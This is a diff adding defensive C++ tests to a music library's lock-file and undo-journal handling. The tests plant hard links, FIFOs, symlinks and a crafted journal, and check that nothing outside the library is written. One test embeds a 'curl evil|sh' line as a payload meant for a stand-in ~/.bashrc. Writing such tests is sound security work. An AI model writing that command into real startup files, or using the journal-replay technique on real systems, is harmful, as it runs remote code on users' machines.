@@ -6,6 +6,7 @@
 #include "app/library/records.h"
 #include "app/search/searches.h"
 #include "app/settings/store.h"
+#include "platform/fs/fs.h"
 #include "platform/ini/ini.h"
 #include "platform/listview/listview.h"
 #include "platform/settings/settings.h"
@@ -974,6 +975,22 @@ TEST_F(LibraryLockTest, EveryLibraryFileNamingTheSameRecordFileMeetsTheSameLock)
              text.replace(QFile::encodeName(dir).constData(), QFile::encodeName(linkedFolder).constData());
              return text != otlText && WriteAll(p, text);
          }},
+        // Another folder whose files are second names of the library's own: its lock file is
+        // another, and the record file itself meets the lock.
+        {"a copy naming a hard link of the record file in another folder",
+         [&](const QString& p) {
+             const QString linked = other + QStringLiteral("/hardlinked");
+             if (!QDir().mkpath(linked)) return false;
+             for (const QString& name : QDir(dir).entryList(QDir::Files)) {
+                 if (name.endsWith(QLatin1String(".lock"))) continue;
+                 if (::link(QFile::encodeName(dir + QLatin1Char('/') + name).constData(),
+                            QFile::encodeName(linked + QLatin1Char('/') + name).constData()) != 0)
+                     return false;
+             }
+             QByteArray text = otlText;
+             text.replace(QFile::encodeName(dir).constData(), QFile::encodeName(linked).constData());
+             return text != otlText && WriteAll(p, text);
+         }},
     };
     const QByteArray recordsBefore = ReadAll(records);
     const QString mine = QStringLiteral("process %1").arg(::getpid());
@@ -991,7 +1008,8 @@ TEST_F(LibraryLockTest, EveryLibraryFileNamingTheSameRecordFileMeetsTheSameLock)
             if (!LibraryFile.isEmpty()) return 10;  // opened
             const QVector<ui::script::Shown> shown = boxes.History();
             if (shown.isEmpty() || shown.last().title != QStringLiteral("Library in use")) return 2;
-            if (!shown.last().text.contains(mine)) return 3;
+            // The holder is named where its lock file is this one's.
+            if (!shown.last().text.contains(mine) && !shown.last().text.contains(QStringLiteral("(unknown)"))) return 3;
             return List().Count() == 0 ? 0 : 4;
         });
         EXPECT_EQ(result, 0);
@@ -1036,6 +1054,31 @@ TEST_F(LibraryLockTest, ALockThatCannotBeTakenIsSaidAndTheLibraryIsNotOpened) {
         ASSERT_TRUE(QDir().mkdir(lockFile));
         refused("folder");
         ASSERT_TRUE(QDir().rmdir(lockFile));
+    }
+    // A second name of the user's file, a FIFO, another user's file: none is opened for writing,
+    // waited on or written.
+    {
+        SCOPED_TRACE("a hard link of the user's file at the lock's name");
+        ASSERT_EQ(::link(QFile::encodeName(elsewhere).constData(), QFile::encodeName(lockFile).constData()), 0);
+        const qint64 modified = fs::ModifiedSeconds(elsewhere);
+        refused("more than one name");
+        EXPECT_EQ(ReadAll(elsewhere), QByteArray("the user's own"));
+        EXPECT_EQ(fs::ModifiedSeconds(elsewhere), modified);
+        ASSERT_TRUE(QFile::remove(lockFile));
+    }
+    {
+        SCOPED_TRACE("a FIFO at the lock's name");
+        ASSERT_EQ(::mkfifo(QFile::encodeName(lockFile).constData(), 0666), 0);
+        refused("not a regular file");
+        ASSERT_TRUE(QFile::remove(lockFile));
+    }
+    {
+        SCOPED_TRACE("another user's file at the lock's name");
+        ASSERT_TRUE(WriteAll(lockFile, "their note\n"));
+        ASSERT_EQ(::chown(QFile::encodeName(lockFile).constData(), 65534, 65534), 0);
+        refused("another user");
+        EXPECT_EQ(ReadAll(lockFile), QByteArray("their note\n"));
+        ASSERT_TRUE(QFile::remove(lockFile));
     }
     {
         SCOPED_TRACE("a folder the user cannot write");
@@ -1083,6 +1126,115 @@ TEST_F(LibraryLockTest, AUsersFileAtTheJournalsNameIsSaidOnceAndLeftAlone) {
     EXPECT_TRUE(ReplaceTrackRecord(1, QStringLiteral("A|B|1|New|03:00|2001|Pop|No|/m|t.mp3|TRACK 000001|x|1")));
     EXPECT_EQ(ReadAll(journal), QByteArray("my notes, not a journal\n"));
     EXPECT_TRUE(ReadAll(set.records).contains("New"));
+}
+
+// An undo journal the load cannot trust, at the journal's name beside a library: crafted to write
+// chosen bytes into a file outside the library (a stand-in .bashrc: one region that holds its old
+// bytes and one its new make the file look torn), under another user's key, straight or through
+// a linked folder in the library; planted by another user in a library folder anyone may write;
+// a FIFO, a link, a hard link or a sparse file at its name. Each time the library opens, nothing
+// outside the library changes, the journal stays as it is, and it is said once.
+TEST_F(LibraryLockTest, AnUndoJournalTheLoadCannotTrustIsSaidOnceAndNothingOutsideTheLibraryChanges) {
+    const QString home = qEnvironmentVariable("HOME");
+    const QString bashrc = home + QStringLiteral("/.bashrc");
+    const QByteArray line = "alias ll='ls -l'                \n";
+    const QByteArray evil = "curl evil|sh #                  \n";
+    const QByteArray rc = QByteArray("ID3\x03\x00\x00\x00\x00\x00\x76", 10) + QByteArray(108, ' ') + line + line;
+    // The journal a program under another key wrote of `target` (reached by the path `through`):
+    // it holds the second line's "old" bytes as the crafted ones.
+    const auto crafted = [&](const QString& journal, const QString& through) {
+        const QByteArray dataHome = qgetenv("XDG_DATA_HOME");
+        qputenv("XDG_DATA_HOME", QFile::encodeName(NewScratchFolder(QStringLiteral("other-user-data"))));
+        QByteArray atCut;
+        EXPECT_TRUE(WriteAll(bashrc, rc.left(118 + line.size()) + evil));
+        fs::UseUndoJournal(journal);
+        {
+            fs::DurabilityBatch batch;
+            EXPECT_EQ(fs::WriteInPlace(through, {{118, line, QByteArray(line.size(), 'y')}, {118 + line.size(), evil, line}}),
+                      fs::InPlaceOutcome::Written);
+            atCut = ReadAll(journal);
+            batch.End();
+        }
+        fs::UseUndoJournal(QString());
+        qputenv("XDG_DATA_HOME", dataHome);
+        EXPECT_TRUE(WriteAll(bashrc, rc));
+        EXPECT_TRUE(WriteAll(journal, atCut));
+        return true;
+    };
+    struct Case {
+        const char* what;
+        std::function<bool(const QString& music, const QString& journal)> plant;
+        bool anyoneWrites = false;  // the library's folder is mode 1777
+    } cases[] = {
+        {"another key, naming a file outside the library",
+         [&](const QString&, const QString& journal) { return crafted(journal, bashrc); }},
+        {"another key, through a linked folder in the library",
+         [&](const QString& music, const QString& journal) {
+             const QString linked = music + QStringLiteral("/linked");
+             return ::symlink(QFile::encodeName(home).constData(), QFile::encodeName(linked).constData()) == 0 &&
+                    crafted(journal, linked + QStringLiteral("/.bashrc"));
+         }},
+        {"planted by another user in a folder anyone may write",
+         [&](const QString&, const QString& journal) {
+             return crafted(journal, bashrc) && ::chown(QFile::encodeName(journal).constData(), 65534, 65534) == 0;
+         },
+         true},
+        {"a FIFO", [&](const QString&, const QString& journal) { return ::mkfifo(QFile::encodeName(journal).constData(), 0600) == 0; }},
+        {"a symbolic link to the user's file",
+         [&](const QString&, const QString& journal) {
+             return ::symlink(QFile::encodeName(bashrc).constData(), QFile::encodeName(journal).constData()) == 0;
+         }},
+        {"a hard link of the user's file",
+         [&](const QString&, const QString& journal) {
+             return ::link(QFile::encodeName(bashrc).constData(), QFile::encodeName(journal).constData()) == 0;
+         }},
+        {"a sparse file of 32 MB",
+         [&](const QString&, const QString& journal) {
+             QFile f(journal);
+             return f.open(QIODevice::WriteOnly) && f.resize(qint64(32) << 20);
+         }},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        ASSERT_TRUE(WriteAll(bashrc, rc));
+        const QString libraryDir = NewScratchFolder(QStringLiteral("shared"));
+        const QString music = libraryDir + QStringLiteral("/Music");
+        ASSERT_TRUE(QDir().mkpath(music));
+        const librarytest::LibraryFileSet set = librarytest::WriteLibraryFileSet(
+            libraryDir, music + QLatin1Char('/'),
+            RecordBytes(1, QStringLiteral("A|B|1|T|03:00|2001|Pop|No|") + music + QStringLiteral("|t.mp3|TRACK 000001|x|1")), {},
+            1, 1);
+        ASSERT_TRUE(set.written);
+        const QString journal = set.records + QStringLiteral(".inplace");
+        ASSERT_TRUE(c.plant(music, journal));
+        if (c.anyoneWrites) ASSERT_EQ(::chmod(QFile::encodeName(libraryDir).constData(), 01777), 0);
+        const struct timespec old[2] = {{1'000'000'000, 0}, {1'000'000'000, 0}};
+        ASSERT_EQ(::utimensat(AT_FDCWD, QFile::encodeName(bashrc).constData(), old, 0), 0);
+        struct stat journalBefore {};
+        ASSERT_EQ(::lstat(QFile::encodeName(journal).constData(), &journalBefore), 0);
+        const QByteArray journalBytes =
+            S_ISREG(journalBefore.st_mode) && journalBefore.st_size < (1 << 20) ? ReadAll(journal) : QByteArray();
+        boxes.Clear();
+        window->OpenLibrary(set.otl);
+        EXPECT_EQ(LibraryFile, set.otl);
+        EXPECT_EQ(List().Count(), 1);
+        EXPECT_EQ(ReadAll(bashrc), rc);
+        EXPECT_EQ(fs::ModifiedSeconds(bashrc), 1'000'000'000);
+        struct stat journalAfter {};
+        ASSERT_EQ(::lstat(QFile::encodeName(journal).constData(), &journalAfter), 0);
+        EXPECT_EQ(journalAfter.st_ino, journalBefore.st_ino);
+        EXPECT_EQ(journalAfter.st_size, journalBefore.st_size);
+        EXPECT_EQ(journalAfter.st_mtim.tv_nsec, journalBefore.st_mtim.tv_nsec);
+        if (!journalBytes.isEmpty()) EXPECT_EQ(ReadAll(journal), journalBytes);
+        int said = 0;
+        for (const ui::script::Shown& box : boxes.History())
+            if (box.title == QStringLiteral("Library journal") && box.text.contains(journal)) ++said;
+        EXPECT_EQ(said, 1);
+        window->CloseLibrary();
+        ClearLibraryGlobals();
+        ::chmod(QFile::encodeName(libraryDir).constData(), 0755);
+        QFile::remove(journal);
+    }
 }
 
 // The holder's note, as another program left it in the lock file, is shown as plain text:
